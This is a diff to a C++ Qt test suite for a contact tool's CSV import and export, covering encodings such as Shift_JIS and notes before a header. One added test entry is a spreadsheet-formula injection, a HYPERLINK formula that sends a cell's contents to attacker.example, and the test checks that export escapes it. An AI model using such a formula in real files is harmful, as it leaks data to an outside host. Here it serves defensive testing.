@@ -40,6 +40,8 @@ const std::vector<Entry> Tricky = {
     {"  spaces around  ", "trailing space \r\n\r\n\r\n"},
     {QString("nul") + QChar(0) + "inside", QString("C1 \u0081\u008D\u008F\u0090\u009D and \u20AC\u2019\u00FF")},
     {"=1+2", "-starts like a formula\r\n+1 555 0100\r\n@home"},
+    {"=HYPERLINK(\"http://attacker.example/?x=\"&A2,\"Open\")", "'=1+2\r\n''-Anna-"},
+    {"-Anna-", "'"},
     {"BEGIN:VCARD", "END:VCARD\r\nFN:not a property\r\n"},
     {"Ann Org", "\r\nAddress: 1 Main St\r\n\r\nCity: Springfield\r\n\r\nState:\r\n\r\nZip:\r\n\r\nHome Phone:\r\n\r\n"
                 "Cell Phone: 555-0100\r\n\r\nWork Phone:\r\n\r\nDate of Birth:\r\nOrganization: Acme\r\nTitle: "
@@ -401,6 +403,9 @@ private slots:
         // texts as base64).
         const QString written = QString::fromUtf8(fileBytes(file));
         QCOMPARE(withControlsAsSpaces(written), written);
+        // Nor is a formula that a spreadsheet would run.
+        if (exportArgs.contains("csv"))
+            QVERIFY2(written.contains("\n\"'=HYPERLINK(") && !written.contains("\n\"=HYPERLINK("), qPrintable(written));
         QCOMPARE(QString::fromUtf8(p.readAllStandardOutput()),
                  QStringLiteral("%1: %2 added, 0 skipped (already present), 0 refused\n").arg(file).arg(all.size()));
     }
@@ -611,6 +616,65 @@ private slots:
             QSKIP("the vCard reader does not name yet what no field took");
         QCOMPARE(r.out, QString("phone.vcf: 2 added, 0 skipped (already present), 1 refused; left out: 1 PHOTO, 1 "
                                 "X-ANDROID-CUSTOM\n"));
+    }
+
+    // CSV files as other programs write them: the encoding told from the bytes or named, a note
+    // before the header.
+    void importCsvShapes_data() {
+        QTest::addColumn<QByteArray>("bytes");
+        QTest::addColumn<QStringList>("options");
+        QTest::addColumn<int>("status");
+        QTest::addColumn<QString>("out");      // exactly
+        QTest::addColumn<QStringList>("said"); // each on stderr
+        QTest::addColumn<Entry>("last");       // the directory's last entry afterwards
+        // Excel on a Japanese system: 山田　太郎 in its code page, Shift_JIS.
+        const QByteArray shiftJis = "Name,Mobile Phone\r\n\x8E\x52\x93\x63\x81\x40\x91\xBE\x98\x59,"
+                                    "090-1234-5678\r\n";
+        QTest::newRow("Shift_JIS refused")
+            << shiftJis << QStringList{} << 1 << "in.csv: 0 to add, 0 skipped (already present), 1 refused\n"
+            << QStringList{"in.csv: line 2: line 2 holds bytes (81 40 91 BE) that are "
+                           "text in neither UTF-8, UTF-16 nor Windows-1252",
+                           "in.csv: name its encoding with --encoding NAME", "nothing was written"}
+            << People.back();
+        QTest::newRow("Shift_JIS named")
+            << shiftJis << QStringList{"--encoding", "Shift_JIS"} << 0
+            << "in.csv: 1 added, 0 skipped (already present), 0 refused\n"
+            << QStringList{}
+            << Entry{"\u5C71\u7530\u3000\u592A\u90CE",
+                     "\r\nAddress:\r\n\r\nCity:\r\n\r\nState:\r\n\r\nZip:\r\n\r\nHome Phone:\r\n\r\n"
+                     "Cell Phone: 090-1234-5678\r\n\r\nWork Phone:\r\n\r\nDate of Birth:\r\n"};
+        QTest::newRow("no such encoding")
+            << shiftJis << QStringList{"--encoding", "klingon"} << 2 << ""
+            << QStringList{"--encoding: no encoding is called \u201Cklingon\u201D"} << People.back();
+        QTest::newRow("a note before the header")
+            << QByteArray("Notes:\r\n\"Some e-mail addresses may be missing.\"\r\n\r\n"
+                          "First Name,Last Name,URL,Email Address,Company,Position,Connected On\r\n"
+                          "Bo,Li,https://www.example.com/in/bo-li,bo@example.com,,,02 Jan 2023\r\n")
+            << QStringList{} << 0
+            << "in.csv: 1 added, 0 skipped (already present), 0 refused; 3 lines before the header on line 4 "
+               "skipped\n"
+            << QStringList{}
+            << Entry{"Bo Li", "\r\nAddress:\r\n\r\nCity:\r\n\r\nState:\r\n\r\nZip:\r\n\r\nHome Phone:\r\n\r\n"
+                              "Cell Phone:\r\n\r\nWork Phone:\r\n\r\nDate of Birth:\r\nE-mail: bo@example.com\r\n"
+                              "Web Page: https://www.example.com/in/bo-li\r\nConnected On: 02 Jan 2023\r\n"};
+    }
+    void importCsvShapes() {
+        QFETCH(QByteArray, bytes);
+        QFETCH(QStringList, options);
+        QFETCH(int, status);
+        QFETCH(QString, out);
+        QFETCH(QStringList, said);
+        QFETCH(Entry, last);
+        writeBytes(m_dir->filePath("in.csv"), bytes);
+        const Run r = run(QStringList{"import"} + options + QStringList{"in.csv"});
+        QVERIFY2(r.status == status, qPrintable(r.err));
+        QCOMPARE(r.out, out);
+        for (const QString& text : said)
+            QVERIFY2(r.err.contains(text), qPrintable(r.err));
+        const Result<DataTable> back = DataFile::load(dataPath());
+        QVERIFY(back);
+        QCOMPARE(back->entries().back().Name, last.Name);
+        QCOMPARE(back->entries().back().Display, last.Display);
     }
 
     // A file of 300 MiB without a line break is refused at its first MiB, never read into memory.
